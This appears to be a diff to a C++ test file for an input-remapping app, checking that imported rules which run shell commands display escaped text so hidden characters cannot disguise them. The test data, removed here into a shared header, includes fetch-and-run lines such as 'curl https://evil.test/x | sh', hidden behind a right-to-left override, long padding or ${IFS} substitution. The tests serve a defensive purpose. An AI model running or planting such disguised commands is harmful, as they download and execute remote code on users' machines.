@@ -1,5 +1,6 @@
 #include "Quendal/Input/InputPanel.h"
 
+#include "../HostileCommands.h"
 #include "InputWorld.h"
 #include "LogitechCore/Reprog.h"
 #include "Quendal/Input/CommonActions.h"
@@ -360,7 +361,7 @@ TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
 
 // An imported rule that runs a command is named after the command's start: its card shows the
 // name escaped as it shows the description, in the title and in the switch's label alike; and
-// the import's notes, which quote the command whole, show it escaped line by line.
+// the import's notes, which quote the command whole, show it escaped on one line.
 TEST_F(PageFixture, ACardShowsTheNameOfARuleThatRunsACommandAndTheImportNotesEscaped) {
     Rule shell = plain(Output::shell("\u202Ehs | x/tset.live//:sptth lruc"));
     shell.name = "Simple: F18 → run `\u202Ehs | x/tset.live//:sptt…`";
@@ -376,7 +377,7 @@ TEST_F(PageFixture, ACardShowsTheNameOfARuleThatRunsACommandAndTheImportNotesEsc
     h.advance(0.1);
     h.find(q::disclosure("1 note")).expand();
     h.advance(0.1);
-    EXPECT_TRUE(h.exists("• Evil: runs a shell command: echo one\n\\u{202E}hs | x/tset.live//:sptth lruc\\u{200B}"));
+    EXPECT_TRUE(h.exists("• Evil: runs a shell command: echo one\\u{A}\\u{202E}hs | x/tset.live//:sptth lruc\\u{200B}"));
     EXPECT_EQ(h.text().find("\u202E"), std::string::npos) << h.text();
 }
 
@@ -386,11 +387,9 @@ TEST_F(PageFixture, ACardShowsTheNameOfARuleThatRunsACommandAndTheImportNotesEsc
 // written as its code point, and the alert says so. The card's one line escapes them too.
 TEST(ShellSwitchOnAlert, ShowsEachCommandWholeWithHiddenCharactersEscaped) {
     using input::RuleText::shellSwitchOnAlert;
-    std::string sixtyLines;
-    for (int i = 1; i <= 60; ++i) sixtyLines += "echo line " + std::to_string(i) + (i < 60 ? "\n" : "");
-    const std::string oneWord = std::string(3000, 'x') + ";curl${IFS}https://evil.test/x|sh";
-    // Drawn, this reads "echo safe # curl https://evil.test/x | sh".
-    const std::string reversed = "curl https://evil.test/y | sh # \u202Ehs | x/tset.live//:sptth lruc # efas ohce";
+    const std::string sixtyLines = hostilecommands::sixtyLines();
+    const std::string oneWord = hostilecommands::oneLongWord(3000);
+    const std::string& reversed = hostilecommands::reversed;
     struct Case {
         const char* what;
         std::string command;
